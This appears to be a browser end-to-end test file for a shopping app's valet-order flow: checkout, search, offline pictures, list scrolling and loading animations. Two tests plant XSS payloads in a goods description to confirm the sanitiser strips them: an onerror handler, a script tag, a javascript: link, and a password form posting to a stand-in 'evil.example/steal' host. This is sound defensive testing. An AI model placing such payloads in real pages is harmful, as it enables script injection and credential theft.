/*
 * Drives the running app in a real browser, signed in on a phone-like page, through the buying
 * path from category to checkout and through the home, search and "更多 >>" lists. Each test opens
 * its own context and closes it at the end, while the app handle and the `cspViolations` array are
 * shared by the tests. Screens are found by their `data-screen` names, and closing one is checked
 * by its element leaving the page. Two tests write a goods description straight into the app's
 * database before opening that goods, and two others intercept requests to hold back or fail the
 * network.
 */
import { describe, expect, it } from 'vitest';
import Database from 'better-sqlite3';
import { cspViolations, screen, shot, signedInPhone, useRunningApp } from './harness';
import { addToCart, answer } from './roads';

const app = useRunningApp();

describe('ordering on behalf of a customer', () => {
  it('walks category → product list → detail → cart → checkout with the ticked lines', async () => {
    const { context, page } = await signedInPhone(app);
    await page.locator('[data-tab="page/valetorder/valetorder_categroy_main"]').click();
    const tree = screen(page, 'valetorder_categroy');
    await tree.locator('.odv-vcat__cell').first().waitFor();
    await page.waitForTimeout(400);
    await shot(page, 'category-tree');

    await tree.locator('.odv-vcat__cell').first().click();
    const list = screen(page, 'valetorder_product');
    await list.locator('.odv-goods-row').first().waitFor();
    await shot(page, 'product-list');
    const names = await list.locator('.odv-goods-row__name').allTextContents();
    expect(names.length).toBeGreaterThan(0);

    const detail = screen(page, 'valetorder_product_detail');
    await list.locator('.odv-goods-row').first().click();
    await detail.waitFor();
    await addToCart(page);
    await shot(page, 'product-detail');

    // A second SKU of the same goods, chosen in the main group.
    const skus = detail.locator('.odv-pdetail__main-skus button, .odv-pdetail__main-skus .odv-pdetail__sku');
    // A selector with a comma yields each element once, in document order, so a button that also
    // carries the SKU class is not counted twice and `nth(1)` really is the second choice.
    if ((await skus.count()) > 1) {
      await detail.getByText('更多选择').click();
      await skus.nth(1).click();
      await addToCart(page);
    }

    await detail.locator('.odv-pdetail__cart').click();
    const cart = screen(page, 'valetorder_cart');
    await cart.waitFor();
    // Opening the cart takes the detail screen out of the page. The removal may come a moment
    // after the cart appears, hence polling instead of a single count.
    await expect.poll(() => page.locator('[data-screen="valetorder_product_detail"]').count()).toBe(0);
    await shot(page, 'cart');
    const rows = cart.locator('.odv-cart__row');
    const first = (await rows.nth(0).locator('.odv-cart__name').textContent())!;
    // The cart has to hold at least two rows at this point. Both names are read before any
    // ticking, so the checkout can be compared with what the cart showed.
    const second = (await rows.nth(1).locator('.odv-cart__name').textContent())!;
    // Ticked from the bottom up on purpose: had the rows been ticked from the top, ticking order
    // and cart order would be the same and the check at checkout could not tell them apart.
    await rows.nth(1).locator('.van-checkbox').click();
    await rows.nth(0).locator('.van-checkbox').click();
    // Three decimals force a rounding: 7.005 has to reach the checkout as ￥7.01, where cutting off
    // the third decimal would give 7.00.
    await rows.nth(0).locator('input[name="price"]').fill('7.005');
    await cart.getByText('下一步').click();
    await answer(page);

    const checkout = screen(page, 'addoperatorinfo');
    await checkout.waitFor();
    const lineNames = await checkout.locator('.odv-checkout__goods-name').allTextContents();
    const linePrices = await checkout.locator('.odv-checkout__goods-price').allTextContents();
    // Ticking order: the second row first, then the first with its changed price.
    expect(lineNames).toEqual([second, first]);
    // Index 1 is the cart's first row, because it was ticked last; the changed price belongs to
    // that line.
    expect(linePrices[1]).toContain('￥7.01');
    await context.close();
  });

  it('a search with "&" and blanks lists matching goods; the system back closes the list', async () => {
    const { context, page } = await signedInPhone(app);
    await page.locator('[data-tab="page/valetorder/valetorder_categroy_main"]').click();
    const main = screen(page, 'page/valetorder/valetorder_categroy_main');
    const field = main.locator('input').first();
    await field.fill('T恤');
    await field.press('Enter');
    const list = screen(page, 'valetorder_product');
    await list.locator('.odv-goods-row').first().waitFor();
    // The loop cannot pass on an empty list, since the wait above needs at least one row.
    for (const name of await list.locator('.odv-goods-row__name').allTextContents()) expect(name).toContain('T恤');
    expect(await field.inputValue()).toBe('');
    await page.goBack();
    await expect.poll(() => page.locator('[data-screen="valetorder_product_main"]').count()).toBe(0);
    // In a query string a bare "&" begins another parameter, and blanks need encoding too. The
    // list screen still has to open for this text, here without any rows.
    await field.fill('a & b');
    await field.press('Enter');
    await screen(page, 'valetorder_product_main').waitFor();
    expect(await list.locator('.odv-goods-row').count()).toBe(0);
    await context.close();
  });

  it('shows a goods description as markup without running anything in it', async () => {
    const { context, page } = await signedInPhone(app);
    const home = screen(page, 'page/index/index');
    const goodsId = await home.locator('.odv-goods-row').first().getAttribute('data-goods-id');
    const db = new Database(app.dbFile);
    // Each way of running code leaves its own number: 1 for the image's error handler, 2 for the
    // script element, 3 for the link, so a failure tells which one ran. The markup is bound as a
    // parameter and needs no SQL quoting. A missing goods id would turn into 0 through
    // `Number(null)`.
    db.prepare('UPDATE goods SET description = ? WHERE id = ?').run(
      '<p id="planted">好货<img src="x" onerror="window.__ran=1"><script>window.__ran=2</script><a href="javascript:window.__ran=3">详情</a></p>',
      Number(goodsId),
    );
    db.close();
    await home.locator('.odv-goods-row').first().click();
    const detail = screen(page, 'valetorder_product_detail');
    await detail.locator('#planted').waitFor();
    // A `javascript:` address does nothing until the link is followed, so the click is part of the
    // proof. The pause after it leaves time for handlers that fire late, such as the image's.
    await detail.locator('#planted a').click();
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined();
    const html = await detail.locator('#planted').evaluate((el) => el.outerHTML);
    expect(html).not.toMatch(/onerror|<script|javascript:/);
    expect(html).toContain('好货');
    // The planted handler is also refused by the page's policy while the sanitiser reads it: that
    // refusal is the attack's, not the app's.
    const planted = cspViolations.filter((v) => v.startsWith('script-src-attr '));
    expect(planted.length).toBeLessThanOrEqual(1);
    // Emptied and refilled in place, because an imported binding cannot be reassigned and other
    // users of the array hold the same object. Violations of any other kind stay in it.
    cspViolations.splice(0, cspViolations.length, ...cspViolations.filter((v) => !planted.includes(v)));
    await context.close();
  });

  it('keeps a hostile description inside its box: text formatting and pictures stay; styles, classes and forms go; links leave the app', async () => {
    const { context, page } = await signedInPhone(app);
    const home = screen(page, 'page/index/index');
    const goodsId = await home.locator('.odv-goods-row').first().getAttribute('data-goods-id');
    // Reuses a picture address the home list already shows, so that the image in the description
    // is one the app itself displays.
    const picture = (await home.locator('.odv-goods-row img').first().getAttribute('src')) ?? '';
    const db = new Database(app.dbFile);
    db.prepare('UPDATE goods SET description = ? WHERE id = ?').run(
      [
        '<style>.odv-pdetail__name { color: rgb(0, 255, 0) !important; }</style>',
        `<p>好货<b>加粗</b><i>斜体</i><img src="${picture}" alt="细节图"></p>`,
        '<div style="position:fixed;inset:0;z-index:9999;background:red">盖住</div>',
        '<div class="van-overlay">也盖住</div>',
        '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><select><option>1</option></select><textarea></textarea><button type="submit">提交</button></form>',
        '<a href="https://example.com/more">外链</a>',
      ].join(''),
      Number(goodsId),
    );
    db.close();
    await home.locator('.odv-goods-row').first().click();
    const detail = screen(page, 'valetorder_product_detail');
    const description = detail.locator('.odv-pdetail__description');
    await description.getByText('好货').waitFor();
    await shot(page, 'hostile-description');
    // One `b`, one `i` and one `img` were planted, which makes three.
    expect(await description.locator('b, i, img').count()).toBe(3);
    // The selector looks only at descendants, so the class on the description box itself does not
    // count.
    expect(await description.locator('style, form, input, select, option, textarea, button, [style], [class]').count()).toBe(0);
    expect(await description.textContent()).toContain('盖住');
    // The planted style rule aims at the goods name outside the description; pure green in the
    // computed colour would mean that it took effect on the rest of the screen.
    expect(await detail.locator('.odv-pdetail__name').evaluate((el) => getComputedStyle(el).color)).not.toBe('rgb(0, 255, 0)');
    // Nothing of the description lies over the screen's bottom bar.
    const cover = await page.evaluate(() => {
      const at = document.elementFromPoint(window.innerWidth / 2, window.innerHeight - 20);
      return !!at?.closest('.odv-pdetail__description');
    });
    expect(cover).toBe(false);
    const link = description.getByRole('link', { name: '外链' });
    expect([await link.getAttribute('target'), await link.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer']);
    await context.close();
  });

  it('goods pictures that cannot load show the placeholder in an intact row, and load once the network is back', async () => {
    const { context, page } = await signedInPhone(app);
    const asked: string[] = [];
    let failing = true;
    // The handler reads `failing` at each request, so flipping the variable later changes the
    // outcome without registering a new route.
    await context.route('**/media/**', (route) => {
      asked.push(new URL(route.request().url()).pathname);
      return failing ? route.abort('internetdisconnected') : route.continue();
    });
    // The home screen's pictures are the list's first rows: drop the copies the renderer kept, so
    // that the list asks the network for them.
    await (await context.newCDPSession(page)).send('Network.clearBrowserCache');
    await screen(page, 'page/index/index').getByText('更多 >>').click();
    const list = screen(page, 'moregoods');
    const rows = list.locator('.odv-goods-row');
    await rows.nth(2).waitFor();
    // Measures the first three rows inside the page in one call, so the values of a row belong to
    // the same moment. The half pixel of tolerance allows for fractional layout positions.
    const pictures = () =>
      rows.evaluateAll((els) =>
        els.slice(0, 3).map((row) => {
          const img = row.querySelector('img')!;
          const box = row.getBoundingClientRect();
          const name = row.querySelector('.odv-goods-row__name')!.getBoundingClientRect();
          return {
            own: img.getAttribute('src') === img.dataset.src,
            loaded: img.complete && img.naturalWidth > 0,
            size: [Math.round(img.getBoundingClientRect().width), Math.round(img.getBoundingClientRect().height)],
            nameInside: name.right <= box.right + 0.5 && name.bottom <= box.bottom + 0.5,
          };
        }),
      );
    // `own: false` together with `loaded: true` means that a substitute image is showing: the
    // `src` differs from `data-src`, yet something was decoded, at the full 88 by 88.
    const placeholder = { own: false, loaded: true, size: [88, 88], nameInside: true };
    await expect.poll(pictures).toEqual([placeholder, placeholder, placeholder]);
    await shot(page, 'pictures-offline');
    const failed = asked.length;
    await page.waitForTimeout(500);
    // No new request within half a second shows that a failed picture is not asked for again in a
    // loop.
    expect(asked).toHaveLength(failed);

    // The device goes off line and comes back: the pictures are asked for again, once each.
    await context.setOffline(true);
    // Cleared while the context is still offline, so that requests sent on reconnecting are let
    // through and not aborted.
    failing = false;
    await context.setOffline(false);
    const own = { own: true, loaded: true, size: [88, 88], nameInside: true };
    await expect.poll(pictures).toEqual([own, own, own]);
    await context.close();
  });

  it('"更多 >>" lists the hot goods continuing the home tab\'s five; scrolled far down it still shows rows', async () => {
    const { context, page } = await signedInPhone(app);
    const home = screen(page, 'page/index/index');
    const five = await home.locator('.odv-goods-row__name').allTextContents();
    await home.getByText('更多 >>').click();
    const list = screen(page, 'moregoods');
    // Waits for the fifth row, since `allTextContents` does not wait and the comparison needs five
    // names.
    await list.locator('.odv-goods-row').nth(4).waitFor();
    expect((await list.locator('.odv-goods-row__name').allTextContents()).slice(0, 5)).toEqual(five);
    const scroller = list.locator('[data-rows]');
    for (let i = 0; i < 6; i++) {
      // The browser limits `scrollTop` to the furthest possible position. If rows are added during
      // the pause, the next round starts from a taller list and gets further down.
      await scroller.evaluate((el) => (el.scrollTop = el.scrollHeight));
      await page.waitForTimeout(250);
    }
    expect(Number(await scroller.getAttribute('data-rows'))).toBeGreaterThan(20);
    await page.waitForTimeout(300);
    // The rows in view are built where the operator looks.
    const box = await list.locator('.odv-goods-row').last().boundingBox();
    // `boundingBox` gives null for an element that is not visible; the expression is then null,
    // not true, and the check fails.
    expect(box && box.y > 0 && box.y < 844).toBe(true);
    await shot(page, 'hot-goods-scrolled');
    await page.goBack();
    await expect.poll(() => page.locator('[data-screen="moregoods_main"]').count()).toBe(0);
    await context.close();
  });
  it('while a tapped product list loads, the page animates only what the compositor animates alone', async () => {
    // An animation of anything but transform or opacity is redrawn on the page's main thread every
    // frame, the frames in which the list being waited for is built.
    const { context, page } = await signedInPhone(app);
    let release: () => void = () => undefined;
    // A promise's executor runs at once, so `release` is the real resolver from here on; the empty
    // function above only satisfies the compiler.
    const held = new Promise<void>((resolve) => (release = resolve));
    await page.locator('[data-tab="page/valetorder/valetorder_categroy_main"]').click();
    const tree = screen(page, 'valetorder_categroy');
    await tree.locator('.odv-vcat__cell').first().waitFor();
    // Registered after the category tree has appeared and before the tap, so the request for the
    // list is the one kept waiting.
    await context.route('**/api/goods?*', async (route) => {
      await held;
      await route.continue();
    });
    await tree.locator('.odv-vcat__cell').first().click();
    await page.locator('.van-toast--loading:visible').waitFor();
    await page.waitForTimeout(300);
    // Collects the keyframe properties of running animations. Four of the ignored keys are
    // bookkeeping that `getKeyframes` adds; a keyframe with `offset`, `easing`, `transform` and
    // `width` would leave just `width`.
    const animated = await page.evaluate(() =>
      document
        .getAnimations()
        .filter((a) => a.playState === 'running')
        .flatMap((a) => (a.effect as KeyframeEffect).getKeyframes().flatMap((k) => Object.keys(k)))
        .filter((key) => !['offset', 'computedOffset', 'easing', 'composite', 'transform', 'opacity'].includes(key)),
    );
    expect([...new Set(animated)]).toEqual([]);
    // Must follow the measurement: once released, the list arrives and the loading state is over.
    release();
    await screen(page, 'valetorder_product').locator('.odv-goods-row').first().waitFor();
    await context.close();
  });
});
